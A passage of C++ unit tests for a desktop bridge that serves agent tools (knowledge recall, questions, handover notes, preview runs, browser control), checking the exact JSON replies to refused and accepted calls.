  EXPECT_EQ(post("/knowledge", {{"action", "remove"}, {"id", 4294967297ull}}),
            R"({"ok":false,"text":"Give the id, e.g. \"K3\""})");
  // 4294967297 is 2^32 + 1, which would become 1 if cut to 32 bits. Finding K1 here also shows
  // that the refused removal left it alone.
  auto answer = parse_json(post("/recall", {{"query", "linter"}}));
  ASSERT_TRUE(answer);
  EXPECT_EQ((*answer)["ok"], true);
  EXPECT_EQ((*answer)["text"], "- K1 [lesson] Run the linter first");
}

}  // namespace

TEST_F(DeskBridge, CoordinationToolsAnswerThroughTheBridge) {
  // One more than the limit of six. The refusal comes at once, so the call can be made without a
  // second thread.
  Json seven = Json::array();
  for (int i = 0; i < 7; ++i) seven.push_back("Q?");
  EXPECT_EQ(post("/ask", {{"questions", seven}}),
            R"({"ok":false,"text":"At most 6 questions at a time: merge them or ask only what you must know first"})");
  // A note of blanks counts as empty, and no handover is saved for it.
  EXPECT_EQ(post("/handover", {{"note", " "}}), R"({"ok":false,"text":"The note is empty"})");
  EXPECT_EQ(post("/handover", {{"note", "x"}}), R"({"ok":true,"text":"Saved; end your turn now"})");
  // The file is named after the member's name, not the id, and the note stands under a heading
  // with that name.
  EXPECT_EQ(read(dir / ".molvane/handover/Name-ann.md"), "# Name-ann\n\nx\n");
  EXPECT_EQ(post("/goal_check", {{"pass", true}}),
            R"({"ok":false,"text":"There is no goal report waiting for your check"})");
  auto look = parse_json(post("/look", {{"path", "design/screens/none.html"}}));
  ASSERT_TRUE(look);
  EXPECT_EQ((*look)["ok"], false);
  EXPECT_EQ((*look)["text"], "design/screens/none.html was not found");
}
namespace {

TEST_F(DeskBridge, PreviewRunPathsAnswerWithoutARun) {
  // Stopping when nothing runs is a success, so an agent can call it without checking first.
  EXPECT_EQ(post("/runstop", Json::object()), R"({"ok":true,"text":"Stopped"})");
  EXPECT_EQ(post("/runlog", Json::object()),
            R"({"ok":true,"text":"This project has not been run from the app yet (use run_preview)."})");
  // No run command yet: refused before the owner is asked.
  EXPECT_EQ(post("/run", Json::object()),
            R"({"ok":false,"text":"No run command yet. Call set_preview with a command first."})");
}

}  // namespace

namespace {

TEST_F(DeskBridge, TheBrowserToolsAnswerInThePictureEnvelope) {
  // Closing needs neither an open page nor an installed browser, so it stands before the skip and
  // is checked on every machine. The success envelope carries "image" even when there is no
  // picture.
  EXPECT_EQ(post("/browse", {{"action", "close"}}), R"({"ok":true,"text":"The browser is closed","image":null})");
  if (!browser::find_browser()) GTEST_SKIP() << "no Chromium on this machine";
  EXPECT_EQ(
      post("/browse", {{"action", "snapshot"}}),
      R"j({"ok":false,"text":"No page is open yet: start with action open (url left out = the preview address)"})j");
  // Nothing is expected to listen on this port, so the tool points to run_preview. The address
  // comes back with a slash added at its end.
  EXPECT_EQ(
      post("/browser", {{"url", "http://localhost:9"}}),
      R"({"ok":false,"text":"Nothing answers at http://localhost:9/: start the project with run_preview first, then try again"})");
  // Refused calls must leave no browser folder behind. The error code keeps a "run" folder that
  // does not exist from throwing: the loop then simply has nothing to look at.
  std::error_code ec;
  for (fs::directory_iterator it(facts_of(*state).data_dir / "run", ec), end; !ec && it != end; it.increment(ec))
    EXPECT_FALSE(it->path().filename().string().starts_with("browser-")) << it->path();
}

}  // namespace
